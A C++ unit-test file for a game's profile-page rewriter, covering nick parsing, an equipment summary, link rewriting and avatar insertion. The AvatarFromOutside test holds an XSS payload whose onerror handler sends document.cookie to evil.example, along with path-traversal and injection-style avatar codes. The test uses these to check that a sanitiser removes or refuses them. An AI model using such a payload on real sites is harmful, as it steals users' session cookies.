// The information page: nick, summary block, rewrites, avatar; against a fake calculator, the
// real library, and the literal rewrite of ReferenceRewrite.h.
#include "ReferenceRewrite.h"
#include "common/Cp1251.h"
#include "talvik/Talvik.h"
#include "w2/InfoPage.h"

#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <vector>

namespace {

// Reads the whole file in binary mode, so the "\r\n" pairs and Windows-1251 bytes the rewrite
// looks for arrive unchanged. Without VARSEL_FIXTURES the path starts at the current directory. A
// file that cannot be opened records a test failure but does not stop the test, which goes on with
// an empty page.
std::string Fixture(const std::string& name) {
    const char* dir = std::getenv("VARSEL_FIXTURES");
    std::ifstream in(std::filesystem::path(dir ? dir : ".") / "w2" / name, std::ios::binary);
    EXPECT_TRUE(in) << name;
    // Stream buffer iterators copy each byte, while formatted reading would skip the white space.
    // The empty braces become the default iterator, which marks the end of the stream.
    return {std::istreambuf_iterator<char>(in), {}};
}

// A calculator answering fixed values per key, 0 for the rest.
Bd1dllFn Fake(std::map<std::string, int> values) {
    // The map is moved into the closure, so the calculator owns its answers and does not depend on
    // the table row it was made from. The lookup turns the C string key into a std::string, so
    // keys match by text and not by pointer.
    return [values = std::move(values)](const std::string&, const char* key) {
        const auto it = values.find(key);
        return it == values.end() ? 0 : it->second;
    };
}

Bd1dllFn RealLibrary() {
    // The page crosses this border as a C string, so the library sees a page with a zero byte in
    // it only up to that byte.
    return [](const std::string& page, const char* key) { return BD1dll(page.c_str(), key); };
}

const std::string kCap = "http://cap.example/capitalcity/";
// Has no space after the last word, so it can be found on any page whose title starts this way,
// whether or not a nick follows. It locates the place where the rebuilt marker is expected.
const std::string kTitlePrefixForTest = "<TITLE>Информация о"_w;

InfoPageInputs Inputs(std::string location = "http://sun.example/suncity/inf.pl?login=x") {
    InfoPageInputs in;
    in.locationUrl = std::move(location);
    in.capitalBase = kCap;
    in.homeSite = "http://home.example";
    in.bd1dll = Fake({});
    // An empty optional means the fragment could not be fetched. That differs from a fetched but
    // empty fragment, which AnyBytesFinish returns.
    in.fetch = [](const std::string&) { return std::optional<std::string>(); };
    return in;
}

}  // namespace

// The nick is the text between the title prefix with its space and the first "</TITLE>" of the
// whole page. A close standing before the prefix therefore gives an empty nick, even when a second
// one follows it. Spaces inside the nick are kept.
TEST(InfoNick, TitleGivesNick) {
    struct Case {
        std::string page;
        std::string nick;
    } cases[] = {
        {"<HTML><HEAD><TITLE>Информация о Тестер</TITLE>"_w, "Тестер"_w},
        {"<TITLE>Информация о Два слова</TITLE><TITLE>x</TITLE>"_w, "Два слова"_w},
        {"<TITLE>Информация о Тестер"_w, ""},                  // title never closes
        {"</TITLE><TITLE>Информация о Тестер</TITLE>"_w, ""},  // the first close comes before
        {"<TITLE>Информация о </TITLE>"_w, ""},
        {"<TITLE>Информация</TITLE>"_w, ""},
        {"", ""},
    };
    // The page is turned into UTF-8 only for the failure message, since its Windows-1251 bytes
    // would be unreadable there.
    for (const auto& c : cases)
        EXPECT_EQ(InfoNick(c.page), c.nick) << cp1251::ToUtf8(c.page);
}

// The marker is what keeps a page from being rebuilt twice. A second pass would find the plain
// "<HR>" still there and put another summary block in front of it.
TEST(InfoNick, OnlyInformationPagesNotYetRebuiltAreRebuilt) {
    EXPECT_TRUE(IsInfoPageToRebuild(Fixture("info_tester.html")));
    EXPECT_FALSE(IsInfoPageToRebuild(Fixture("not_info.html")));
    InfoPageInputs in = Inputs();
    in.markRebuilt = true;
    // The first page exercises the full rewrite. The second is a bare title with no image, rule or
    // link, so the marker is the only thing the rewrite can add to it.
    for (const std::string& page :
         {Fixture("info_tester.html"), "<TITLE>Информация о x</TITLE>"_w}) {
        const std::string rebuilt = RewriteInfoPage(page, in);
        EXPECT_FALSE(IsInfoPageToRebuild(rebuilt));
        // The marker stands just before the title, so the nick stays readable...
        EXPECT_EQ(InfoNick(rebuilt), InfoNick(page));
        // ...and is all the mark adds.
        in.markRebuilt = false;
        // The same page is rewritten without the mark, then gets the marker by hand before the
        // title. If the two texts are equal, the flag has no other effect on the result.
        std::string unmarked = RewriteInfoPage(page, in);
        // The inputs are shared by both rounds of the loop, so the flag must be set again here or
        // the second page would be rewritten without its marker.
        in.markRebuilt = true;
        // Relies on both pages containing the title prefix. If it were not found, insert would get
        // npos and throw std::out_of_range.
        unmarked.insert(unmarked.find(kTitlePrefixForTest), kRebuiltMarker);
        EXPECT_EQ(rebuilt, unmarked);
    }
    // A marker elsewhere on the page does not count.
    EXPECT_TRUE(IsInfoPageToRebuild(Fixture("info_tester.html") + std::string(kRebuiltMarker)));
}

TEST(InfoPageParts, PageBaseAndAvatarCode) {
    // The base is the address up to the first "/inf.pl", port included and without a closing
    // slash. The slash is left out because a rewritten root link keeps its own: "/a" becomes the
    // base followed by "/a".
    EXPECT_EQ(PageBase("http://a.example:81/suncity/inf.pl?login=x", kCap),
              "http://a.example:81/suncity");
    EXPECT_EQ(PageBase("http://a.example/x/inf.pl/inf.pl", kCap), "http://a.example/x");
    // An address without "/inf.pl" falls back to the capital's base, from which the trailing slash
    // is taken off to give the same form as above.
    EXPECT_EQ(PageBase("http://a.example/forum/", kCap), "http://cap.example/capitalcity");
    // With both addresses empty there is no last character to look at, and the result is empty.
    EXPECT_EQ(PageBase("", ""), "");

    // An entry is a nick, one separator of any kind and a code of up to five characters. The three
    // entries use "=" and ":" to show that the separator is skipped without being checked.
    const std::string list = "Тестер=av001<BR>Друг:av002<BR>Край=ab"_w;
    EXPECT_EQ(AvatarCode(list, "Тестер"_w), "av001");
    EXPECT_EQ(AvatarCode(list, "Друг"_w), "av002");
    EXPECT_EQ(AvatarCode(list, "Край"_w), "ab");       // the list ends early
    // "Тест" is found at the start of "Тестер". The next letter, "е", is skipped as if it were the
    // separator, and the five characters after it are "р=av0".
    EXPECT_EQ(AvatarCode(list, "Тест"_w), "р=av0"_w);  // plain substring search
    EXPECT_EQ(AvatarCode(list, "Нет"_w), "");
    // An empty nick needs its own answer, because a plain search for an empty string succeeds at
    // position 0 and would yield a code that belongs to nobody.
    EXPECT_EQ(AvatarCode(list, ""), "");
    EXPECT_EQ(AvatarCode("", "Тестер"_w), "");
    // The list ends with the nick, so the code would start at offset 7 of a text of 6 bytes. The
    // result must be empty, where std::string::substr would throw at such an offset.
    EXPECT_EQ(AvatarCode("Тестер"_w, "Тестер"_w), "");
}

// ---------------------------------------------------------------------------------------------
// Summary block

TEST(EquipmentSummary, TableOfCases) {
    // The block begins with a rule that has a size attribute, so later searches for the plain
    // "<HR>" pass over it and find the page's own rule.
    const std::string hr = "<HR size=\"1\">";
    // Price, hit and sharpening each have several sources. In the row "sharpening 3" the hit is
    // 5+5+3 = 13 to 15+9+3 = 27, and the price is 50 plus 80 for the level. Levels 1, 3 and 5 add
    // 20, 80 and 320 to the price, while level 6 adds nothing to it.
    struct Case {
        const char* name;
        std::string page;
        // Keys a row leaves out are answered with 0. A zero price, modifier or mastery has no line
        // in the block. Armour is shown as a triple as soon as one part is not zero, and a
        // sharpening of +0 is still shown because the page states it.
        std::map<std::string, int> bd;
        // The full text is compared, so the order of lines counts too. Masteries are printed as
        // swords, knives, clubs, axes, which is not the order their keys are asked in. The row
        // with all four gives them different values, so a swap would show.
        std::string block;
    } cases[] = {
        {"nothing worn", "", {{"si_min", 2}, {"si_max", 5}}, hr + "Сила удара: 2-5"_w},
        {"rings count per occurrence",
         "<IMG src=\"i/ring5.gif\"><IMG src=\"i/ring5.gif\">",
         {},
         hr + "Одет на сумму: 142<br>Сила удара: 0-0"_w},
        {"every ring of the table",
         "i/ring5.gif i/ring2.gif i/ring4.gif i/ring6.gif i/ring3.gif i/ring1.gif i/ring7.gif "
         "i/aring8.gif i/ringangels.gif",
         {},
         hr + "Одет на сумму: 501<br>Сила удара: 0-0<br>Броня: 6/6/6"
              "<br>Мф. критического удара: 20 %<br>Мф. против критического удара: 65 %"
              "<br>Мф. увертывания: 70 %<br>Мф. против увертывания: 20 %"_w},
        {"rings add to the calculator's sums",
         "i/ring7.gif",
         {{"mani", 10}, {"mf_krit", 1}, {"br_gol", 1}},
         hr + "Одет на сумму: 42<br>Сила удара: 0-0<br>Броня: 4/3/3"
              "<br>Мф. критического удара: 6 %<br>Мф. против критического удара: 5 %"
              "<br>Мф. увертывания: 5 %<br>Мф. против увертывания: 5 %"_w},
        {"sharpening 3",
         "<!--оружие--><IMG alt=\"Меч +3\"><!--броня-->"_w,
         {{"mani", 50}, {"pov_min", 5}, {"pov_max", 15}, {"si_min", 5}, {"si_max", 9}},
         hr + "Одет на сумму: 130<br>Сила удара: 13-27<br>Заточка: +3"_w},
        {"only the first + of the weapon section",
         "+9<!--оружие-->a+1 b+5<!--броня-->+4"_w,
         {},
         hr + "Одет на сумму: 20<br>Сила удара: 1-1<br>Заточка: +1"_w},
        {"level 5",
         "<!--оружие-->+5<!--броня-->"_w,
         {},
         hr + "Одет на сумму: 320<br>Сила удара: 5-5<br>Заточка: +5"_w},
        {"level 6 adds to the hit, not to the price",
         "<!--оружие-->+6<!--броня-->"_w,
         {},
         hr + "Сила удара: 6-6<br>Заточка: +6"_w},
        {"level 0", "<!--оружие-->+0<!--броня-->"_w, {}, hr + "Сила удара: 0-0<br>Заточка: +0"_w},
        {"\"Удар:\" ends the weapon section",
         "<!--оружие-->Меч Удар: 5+2<!--броня-->"_w,
         {},
         hr + "Сила удара: 0-0"_w},
        {"\"Удар:\" before the weapon section leaves none",
         "Удар: +1<!--оружие-->+2<!--броня-->"_w,
         {},
         hr + "Сила удара: 0-0"_w},
        {"a + at the section's end",
         "<!--оружие-->Меч +<!--броня-->"_w,
         {},
         hr + "Сила удара: 0-0"_w},
        {"a + before a letter is no sharpening",
         "<!--оружие-->Меч +a +3<!--броня-->"_w,
         {},
         hr + "Сила удара: 0-0"_w},
        {"no armour marker", "<!--оружие-->+3"_w, {}, hr + "Сила удара: 0-0"_w},
        {"markers the wrong way round",
         "<!--броня--><!--оружие-->+3"_w,
         {},
         hr + "Сила удара: 0-0"_w},
        {"zero price with an artefact",
         "",
         {{"art", 1}, {"pov_min", 15}, {"pov_max", 18}},
         hr + "Сила удара: 15-18"_w},
        {"price with an artefact",
         "",
         {{"art", 1}, {"mani", 7}},
         hr + "Одет на сумму: 7 + артефакты!<br>Сила удара: 0-0"_w},
        {"armour shows its zeros", "", {{"br_korp", 5}}, hr + "Сила удара: 0-0<br>Броня: 0/5/0"_w},
        {"negative modifier and every mastery",
         "",
         {{"mf_uv", -5},
          {"mf_pro_uv", 3},
          {"um_knife", 1},
          {"um_axe", 2},
          {"um_dubina", 3},
          {"um_asword", 4}},
         hr + "Сила удара: 0-0<br>Мф. увертывания: -5 %<br>Мф. против увертывания: 3 %"
              "<br>Мастерство владения мечами: + 4"
              "<br>Мастерство владения ножами, кастетами: + 1"
              "<br>Мастерство владения дубинами, булавами: + 3"
              "<br>Мастерство владения топорами, секирами: + 2"_w},
        {"a negative price is shown",
         "",
         {{"mani", -3}},
         hr + "Одет на сумму: -3<br>Сила удара: 0-0"_w},
    };
    // The weapon section must open and close for a "+" to count. It runs from its marker to the
    // armour marker, or to "Удар:" if that comes first, and only its first "+" is looked at. In
    // "Меч +a +3" that one is followed by a letter, so the later "+3" has no effect.
    for (const auto& c : cases)
        EXPECT_EQ(cp1251::ToUtf8(EquipmentSummary(c.page, Fake(c.bd))), cp1251::ToUtf8(c.block))
            << c.name;
}

TEST(EquipmentSummary, AsksTheCalculatorForTheSeventeenKeysOnce) {
    // Records the keys in the order of the calls. The vector comparison at the end then fails on a
    // key that is missing, repeated, added or moved.
    std::vector<std::string> asked;
    const std::string page = "page";
    (void)EquipmentSummary(page, [&](const std::string& p, const char* key) {
        // Each question must be asked about the unaltered page, since the calculator works from
        // the page text it is handed.
        EXPECT_EQ(p, page);
        // The key is stored as a std::string, so the recorded list stays valid after the call and
        // is compared by content.
        asked.emplace_back(key);
        return 0;
    });
    const std::vector<std::string> expected = {
        "mani",    "mf_krit", "mf_pro_krit", "mf_uv",  "mf_pro_uv", "br_gol",
        "br_korp", "br_nog",  "um_knife",    "um_axe", "um_dubina", "um_asword",
        "pov_min", "pov_max", "art",         "si_min", "si_max"};
    EXPECT_EQ(asked, expected);
}

TEST(EquipmentSummary, RealLibraryItemsOnceRingsPerOccurrence) {
    // These rows join two sources: the library counts an item once however often its picture
    // appears, while rings are counted for each picture. In the first row the two rings give 2 ×
    // 71 = 142 and the pair of equal knives adds 5 once, which makes 147.
    struct Case {
        const char* name;
        // Strength is read from the page text. A page that does not state it still gets a hit
        // range: the last row shows 2-5, the same range as the row with strength 3.
        std::string page;
        std::string block;
    } cases[] = {
        {"two equal knives count once, two rings twice",
         "Сила: 15<BR>Ловкость: 3 i/knife1.gif i/knife1.gif i/ring5.gif i/ring5.gif"_w,
         "<HR size=\"1\">Одет на сумму: 147<br>Сила удара: 6-15"_w},
        {"artefact armour: no price", "Сила: 3<BR>Ловкость: 3 i/aarmor2.gif"_w,
         "<HR size=\"1\">Сила удара: 2-5<br>Броня: 0/24/0"_w},
        {"sharpened sword with armour and modifiers",
         "Сила: 37<BR>Ловкость: 3<!--оружие-->i/sword4.gif +2<!--броня-->i/armor4.gif"_w,
         "<HR size=\"1\">Одет на сумму: 120<br>Сила удара: 20-34<br>Заточка: +2"
         "<br>Броня: 0/6/0<br>Мф. критического удара: 7 %"
         "<br>Мф. против критического удара: 15 %<br>Мф. увертывания: -5 %"
         "<br>Мф. против увертывания: 10 %<br>Мастерство владения мечами: + 1"_w},
        {"no strength on the page", "i/helmet1.gif"_w,
         "<HR size=\"1\">Одет на сумму: 7<br>Сила удара: 2-5<br>Броня: 1/0/0"_w},
    };
    // The calls go through the real library, so a change to its item data can break these rows
    // although the summary code is untouched.
    for (const auto& c : cases)
        EXPECT_EQ(cp1251::ToUtf8(EquipmentSummary(c.page, RealLibrary())), cp1251::ToUtf8(c.block))
            << c.name;
}

// ---------------------------------------------------------------------------------------------
// Rewrites

TEST(RewriteInfoPage, EachPattern) {
    // The root forms differ in what happens to the slash. A link "/a" keeps its slash after a base
    // without one, while a source "/x.gif" loses it because the capital's base already ends in
    // one. The "i" form tests a single letter, so "img.gif" moves to the capital as well, and
    // "j/b.gif" stays.
    struct Case {
        const char* name;
        std::string page;
        std::string result;
    } cases[] = {
        {"links to the page's own host, every one",
         "<A href=\"/a\">1</A><A href=\"/b\">2</A><A href=\"x/c\">3</A>",
         "<A href=\"http://sun.example/suncity/a\">1</A>"
         "<A href=\"http://sun.example/suncity/b\">2</A><A href=\"x/c\">3</A>"},
        {"sources from the root to the capital", "<IMG src=\"/i/a.gif\"><IMG src=\"/x.gif\">",
         "<IMG src=\"" + kCap + "i/a.gif\"><IMG src=\"" + kCap + "x.gif\">"},
        {"relative i/ sources to the capital",
         "<IMG src=\"i/a.gif\"><IMG src=\"img.gif\"><IMG src=\"j/b.gif\">",
         "<IMG src=\"" + kCap + "i/a.gif\"><IMG src=\"" + kCap + "img.gif\"><IMG src=\"j/b.gif\">"},
        {"the style sheet once", "<LINK href=\"i/main.css\"><LINK href=\"i/main.css\">",
         "<LINK href=\"" + kCap + "i/main.css\"><LINK href=\"i/main.css\">"},
        {"first right-aligned image removed",
         "a<IMG src=\"x\" align=right border=0>b<IMG align=right border=0>",
         "ab<IMG align=right border=0>"},
        {"the end of the image before the first image: kept", "right border=0><IMG src=\"x\">",
         "right border=0><IMG src=\"x\">"},
        {"no rule: no summary", "<P>x</P>", "<P>x</P>"},
    };
    for (const auto& c : cases) {
        // Each row starts from fresh inputs without an avatar. No page in the table has a plain
        // "<HR>", so no summary block appears and only the pattern under test changes the text.
        InfoPageInputs in = Inputs();
        EXPECT_EQ(RewriteInfoPage(c.page, in), c.result) << c.name;
        // The literal form is held to the same written result. Later tests compare the two forms
        // only with each other, and that says something only if the reference itself is known to
        // give these answers.
        EXPECT_EQ(ref::RewriteInfoPage(c.page, in), c.result) << c.name << " (reference)";
    }
}

TEST(RewriteInfoPage, BreakRuleAfterSummaryBlock) {
    // The summary goes before the first rule; the break removed is then the next one.
    InfoPageInputs in = Inputs();
    // Once the block stands before the first "<HR>", the first "<BR>\r\n" is no longer directly
    // followed by a rule. The first match for break plus rule is then the pair between y and z,
    // and all ten characters of it go, leaving "yz".
    in.bd1dll = Fake({{"mani", 1}});
    EXPECT_EQ(RewriteInfoPage("x<BR>\r\n<HR>y<BR>\r\n<HR>z", in),
              "x<BR>\r\n<HR size=\"1\">Одет на сумму: 1<br>Сила удара: 0-0<HR>yz"_w);
}

TEST(RewriteInfoPage, SummaryIsComputedBeforeTheLinksAreRewritten) {
    InfoPageInputs in = Inputs();
    // Keeps the page of the last calculator call, which is enough here because every key is asked
    // about the same text.
    std::string seen;
    in.bd1dll = [&](const std::string& page, const char*) {
        seen = page;
        return 0;
    };
    (void)RewriteInfoPage("<IMG src=\"x\" align=right border=0><IMG src=\"i/ring5.gif\"><HR>", in);
    // Fixes the order of steps: the right-aligned image is already gone when the summary is worked
    // out, while the ring's source is still relative. Moving the summary before or after those
    // steps would change this text.
    EXPECT_EQ(seen, "<IMG src=\"i/ring5.gif\"><HR>");
}

TEST(RewriteInfoPage, FixturesMatchTheLiteralSteps) {
    for (const char* name : {"info_tester.html", "info_plain.html", "not_info.html"}) {
        // The added spaces and line end must come through unchanged, so a rewrite that trimmed the
        // page would differ from the literal form.
        const std::string page = "  " + Fixture(name) + "\r\n";
        // The second address has no "/inf.pl", so the same fixtures also run with links based on
        // the capital.
        for (const char* location : {"http://sun.example/suncity/inf.pl?login=x", "about:blank"}) {
            InfoPageInputs in = Inputs(location);
            in.bd1dll = RealLibrary();
            in.avatarList = "Тестер=av001 Новичок=av002"_w;
            // For a page without a readable nick this is empty, and the avatar step is then left
            // out by both forms.
            in.viewedNick = InfoNick(page);
            in.fetch = [](const std::string& url) {
                // The fragment repeats the address that was asked for, so a difference in the
                // request can show up in the compared pages.
                return std::optional<std::string>("<IMG src=\"" + url + "\">");
            };
            EXPECT_EQ(RewriteInfoPage(page, in), ref::RewriteInfoPage(page, in))
                << name << " " << location;
        }
    }
}

TEST(RewriteInfoPage, TesterPageRebuilt) {
    const std::string page = "  " + Fixture("info_tester.html") + "\r\n";
    InfoPageInputs in = Inputs("http://sun.example/suncity/inf.pl?login=Tester");
    in.bd1dll = RealLibrary();
    in.avatarList = "Тестер=av001"_w;
    in.viewedNick = "Тестер"_w;
    // Collects the requests so the test can check both their number and the address, which is the
    // home site, the fixed photo path, the code and ".htm".
    std::vector<std::string> fetched;
    in.fetch = [&](const std::string& url) {
        fetched.push_back(url);
        return std::optional<std::string>(
            "<IMG src=\"http://home.example/varsel/foto/av001.gif\">");
    };
    const std::string out = RewriteInfoPage(page, in);
    EXPECT_EQ(fetched, std::vector<std::string>{"http://home.example/varsel/foto/av001.htm"});
    const std::string block =
        "<HR size=\"1\">Одет на сумму: 370<br>Сила удара: 13-27<br>Заточка: +3"
        "<br>Броня: 9/9/3<br>Мф. критического удара: 22 %"
        "<br>Мф. против критического удара: 20 %<br>Мф. увертывания: 25 %"
        "<br>Мф. против увертывания: 25 %<br>Мастерство владения мечами: + 1"_w;
    // The block must stand directly before the page's own rule, with nothing between them. That
    // rule is still in place after the rewrite.
    EXPECT_NE(out.find(block + "<HR>\r\nУдар:"_w), std::string::npos) << cp1251::ToUtf8(out);
    EXPECT_EQ(out.find("top.gif"), std::string::npos);
    EXPECT_NE(out.find("href=\"http://sun.example/suncity/inf.pl?login="), std::string::npos);
    EXPECT_NE(out.find("href=\"http://sun.example/suncity/forum/\""), std::string::npos);
    // An address that already names a host does not begin with a slash after the quote, so the
    // link step leaves it alone.
    EXPECT_NE(out.find("href=\"http://other.example/x\""), std::string::npos);
    EXPECT_NE(out.find("src=\"" + kCap + "i/ring2.gif\""), std::string::npos);
    EXPECT_NE(out.find("src=\"" + kCap + "i/helmet4.gif\""), std::string::npos);
    EXPECT_NE(out.find("<LINK href=\"" + kCap + "i/main.css\""), std::string::npos);
    // Neither root nor relative sources may remain. This works as a check because the capital's
    // base starts with "http", so a rewritten source cannot look like one of the old forms.
    EXPECT_EQ(out.find("src=\"/"), std::string::npos);
    EXPECT_EQ(out.find("src=\"i"), std::string::npos);
    EXPECT_EQ(out.find("href=\"/"), std::string::npos);
    // The avatar gets a cell of its own between two tables. The first table is closed by its
    // existing tags, and a new one is opened so that the helmet row and everything after it still
    // sit inside a table body.
    EXPECT_NE(out.find("</TBODY></TABLE></TD><TD vAlign=top><IMG src=\"http://home.example/varsel/"
                       "foto/av001.gif\"></TD><TD vAlign=top width=62><TABLE cellSpacing=0 "
                       "cellPadding=0 width=\"100%\" border=0><TBODY><TR><!--шлем-->"_w),
              std::string::npos)
        << cp1251::ToUtf8(out);
}

TEST(RewriteInfoPage, AvatarStepDecisions) {
    // "\r\nmid" lies between the table's end and the helmet marker. It disappears when an avatar
    // goes in and must survive in each case where none does.
    const std::string page = "<TABLE><TBODY></TBODY></TABLE>\r\nmid<!--шлем-->rest"_w;
    const std::string inserted =
        "<TABLE><TBODY></TBODY></TABLE></TD><TD vAlign=top>F</TD><TD vAlign=top width=62><TABLE "
        "cellSpacing=0 cellPadding=0 width=\"100%\" border=0><TBODY><TR>";
    // The counter is never reset, so the checks below are running totals: 1 after the first page,
    // then 2, and no more after that.
    int fetches = 0;
    // Builds the inputs for one case. Codes have five characters, and "F" is a fragment the
    // sanitiser leaves as it is, so the expected text stays simple.
    auto with = [&](std::string list, std::string nick, bool fetchOk) {
        InfoPageInputs in = Inputs();
        in.avatarList = std::move(list);
        in.viewedNick = std::move(nick);
        // The flag is captured by value because it is a parameter of the outer lambda and is gone
        // by the time the rewrite calls fetch. The counter outlives both and is captured by
        // reference.
        in.fetch = [&, fetchOk](const std::string&) {
            ++fetches;
            return fetchOk ? std::optional<std::string>("F") : std::nullopt;
        };
        return in;
    };
    EXPECT_EQ(RewriteInfoPage(page, with("Ник=abcde"_w, "Ник"_w, true)),
              inserted + "<!--шлем-->rest"_w);
    EXPECT_EQ(fetches, 1);
    // The fragment cannot be fetched: the page is rebuilt without an avatar.
    EXPECT_EQ(RewriteInfoPage(page, with("Ник=abcde"_w, "Ник"_w, false)), page);
    // A request was made and failed, yet the page is unchanged. So the fragment must be in hand
    // before any text is deleted, or "mid" would be lost without a replacement.
    EXPECT_EQ(fetches, 2);
    // Not listed, or an empty nick: no request.
    EXPECT_EQ(RewriteInfoPage(page, with("Ник=abcde"_w, "Другой"_w, true)), page);
    EXPECT_EQ(RewriteInfoPage(page, with("Ник=abcde"_w, "", true)), page);
    EXPECT_EQ(fetches, 2);
    // A page without either marker keeps its text and asks for nothing.
    const std::string noHelmet = "<TABLE><TBODY></TBODY></TABLE>rest";
    const std::string noEnd = "<TABLE></TABLE><!--шлем-->rest"_w;
    EXPECT_EQ(RewriteInfoPage(noHelmet, with("Ник=abcde"_w, "Ник"_w, true)), noHelmet);
    EXPECT_EQ(RewriteInfoPage(noEnd, with("Ник=abcde"_w, "Ник"_w, true)), noEnd);
    // Both markers are looked for before the request, so a page that has no place for an avatar
    // costs no fetch.
    EXPECT_EQ(fetches, 2);
    // The helmet's slot before the table's end: nothing to delete, the avatar still goes in.
    const std::string early = "<!--шлем--><TABLE><TBODY></TBODY></TABLE>rest"_w;
    EXPECT_EQ(RewriteInfoPage(early, with("Ник=abcde"_w, "Ник"_w, true)),
              "<!--шлем-->"_w + inserted + "rest");
    // In the literal form the number of characters to delete is negative here. The marker is at
    // position 1 and the table ends before position 42, which gives 1 - 42 = -41, and nothing is
    // removed.
    EXPECT_EQ(ref::RewriteInfoPage(early, with("Ник=abcde"_w, "Ник"_w, true)),
              "<!--шлем-->"_w + inserted + "rest");
}

// The list and the fragment come from the home site: a code that is not letters and digits is
// not put into an address, and the fragment goes in through the sanitiser.
TEST(RewriteInfoPage, AvatarFromOutside) {
    const std::string page = "<TABLE><TBODY></TBODY></TABLE>\r\nmid<!--шлем-->rest"_w;
    // A mixed fragment: an image that should stay, an event attribute on that same image and a
    // script element. The expected page keeps the image with its source alone.
    const std::string hostile =
        "<IMG src=\"http://home.example/varsel/foto/ab1CD.gif\" onerror=\"new Image().src="
        "'http://evil.example/leak?c='+document.cookie\"><SCRIPT>alert(1)</SCRIPT>";
    // An empty address in a row means that no request may be made. Codes are judged by byte, with
    // only 0-9, a-z and A-Z allowed, so the row of Cyrillic letters is refused as well.
    for (const auto& [code, fetchedUrl] : std::vector<std::pair<std::string, std::string>>{
             {"ab1CD", "http://home.example/varsel/foto/ab1CD.htm"},
             {"../x", ""},
             {"a?b=1", ""},
             {"a/b.c", ""},
             {"@evil", ""},
             {"a b c", ""},
             {"a%2fb", ""},
             {"Ааааа"_w, ""},
             {"a\r\nbc", ""},
         }) {
        InfoPageInputs in = Inputs();
        // The tag after the code matters for the short row. "../x" has four characters, so the
        // five taken from the list are "../x<".
        in.avatarList = "Ник="_w + code + "<BR>";
        in.viewedNick = "Ник"_w;
        std::vector<std::string> fetched;
        in.fetch = [&](const std::string& url) {
            fetched.push_back(url);
            return std::optional<std::string>(hostile);
        };
        const std::string out = RewriteInfoPage(page, in);
        if (fetchedUrl.empty()) {
            EXPECT_TRUE(fetched.empty()) << code;
            // A refused code leaves the page exactly as it was, including the text before the
            // helmet marker.
            EXPECT_EQ(out, page) << code;
            continue;
        }
        EXPECT_EQ(fetched, std::vector<std::string>{fetchedUrl});
        EXPECT_NE(out.find("<TD vAlign=top><IMG src=\"http://home.example/varsel/foto/ab1CD.gif\">"
                           "</TD><TD vAlign=top width=62>"),
                  std::string::npos)
            << cp1251::ToUtf8(out);
        // Checked over the whole page, so neither the attribute nor the script may turn up
        // anywhere, not just inside the avatar's cell.
        EXPECT_EQ(out.find("onerror"), std::string::npos);
        EXPECT_EQ(out.find("SCRIPT"), std::string::npos);
        EXPECT_EQ(ref::RewriteInfoPage(page, in), out);
    }
}

// Pages of many links and sources, some adjacent, some at the very ends.
std::string GeneratedPage(int n, unsigned seed) {
    // The fixed start has a title and a right-aligned image with a root source, so the removal
    // step has work to do on every generated page.
    std::string s = "<TITLE>Информация о Ген</TITLE><IMG src=\"/top\" align=right border=0>"_w;
    // Several pieces are deliberately incomplete. An open source or link start runs into whatever
    // piece follows, which produces overlaps and odd neighbours that no handwritten page would
    // have.
    const std::string pieces[] = {"<A href=\"/inf.pl?login=a\">",
                                  "<IMG src=\"/i/x.gif\">",
                                  "<IMG src=\"i/y.gif\">",
                                  "href=\"i/main.css\"",
                                  "<BR>\r\n<HR>",
                                  "src=\"i",
                                  "href=\"/",
                                  "src=\"/",
                                  "i/ring5.gif",
                                  "<!--оружие-->+4"_w,
                                  "<LINK href=\"/main.css\">",
                                  "<TITLE>Информация о Ген"_w,
                                  "<HR>",
                                  "src=\"/\"",
                                  "\"i\"/",
                                  "Удар:"_w};
    for (int i = 0; i < n; ++i) {
        // A linear congruential generator in unsigned arithmetic, where overflow wraps by
        // definition. The same seed therefore gives the same page on every run, and a failure can
        // be repeated from the seed in the message.
        seed = seed * 1103515245u + 12345u;
        // Takes the choice from the upper bits, because the low bits of such a generator repeat
        // after a short cycle.
        s += pieces[(seed >> 16) % std::size(pieces)];
        // About one piece in three is followed by text. The others touch the next piece directly,
        // so matches also occur back to back.
        if ((seed >> 8) % 3 == 0)
            s += "text ";
    }
    // The end supplies the armour marker that closes the weapon section and both avatar markers.
    // The last bytes are a link pattern with nothing after it, which tests a match that ends
    // exactly at the end of the page.
    return s + "<!--броня--><TABLE><TBODY></TBODY></TABLE><!--шлем-->href=\"/"_w;
}

TEST(RewriteInfoPage, GeneratedPagesMatchTheLiteralSteps) {
    // The usual hosts, and hosts the one-copy form leaves to the step-by-step form: a page base
    // "i" (a root link then becomes the style sheet's), a quote, no trailing "/".
    struct Hosts {
        // With the base "i" a link to "/main.css" becomes "i/main.css". The later style sheet step
        // then matches text that an earlier step produced, which a single pass over the original
        // page would not see.
        std::string location, capital;
    } hosts[] = {
        {"http://sun.example/suncity/inf.pl?login=x", kCap},
        {"i/inf.pl?login=x", kCap},
        {"http://sun.example/inf.pl", "http://c.example/q\"uote/"},
        {"about:blank", "http://c.example/noslash"},
    };
    for (const Hosts& h : hosts) {
        for (unsigned seed : {1u, 2u, 3u, 4u}) {
            // 1500 pieces give many matches while the literal form stays usable: it searches from
            // the start of the page again after every replacement.
            const std::string page = GeneratedPage(1500, seed);
            InfoPageInputs in = Inputs(h.location);
            in.capitalBase = h.capital;
            in.bd1dll = RealLibrary();
            in.avatarList = "Ген=12345"_w;
            in.viewedNick = "Ген"_w;
            in.fetch = [](const std::string&) { return std::optional<std::string>("<B>av</B>"); };
            EXPECT_EQ(RewriteInfoPage(page, in), ref::RewriteInfoPage(page, in))
                << seed << " " << h.location << " " << h.capital;
        }
    }
}

TEST(RewriteInfoPage, AnyBytesFinish) {
    // The multiplier is odd, so each run of 256 bytes holds every byte value once, zero included,
    // and the text repeats this 16 times.
    std::string bytes;
    for (int i = 0; i < 4096; ++i)
        bytes += char((i * 7919) & 0xFF);
    // Both bases are empty here. The literal form is not compared, because its loops run until a
    // pattern is gone, and an empty base would put the same pattern straight back.
    InfoPageInputs in = Inputs("");
    in.capitalBase = "";
    in.bd1dll = RealLibrary();
    in.avatarList = bytes;
    // The nick is cut from the list itself, so the search succeeds and the code that follows is
    // made of arbitrary bytes too.
    in.viewedNick = bytes.substr(10, 3);
    in.fetch = [](const std::string&) { return std::optional<std::string>(""); };
    // The short pages end in the middle of an address or run one pattern into the next. Their
    // results are not checked, only that the call returns.
    for (const std::string& page :
         {bytes, std::string(), std::string("href=\"/"), std::string("src=\"/src=\"i<HR>")})
        (void)RewriteInfoPage(page, in);
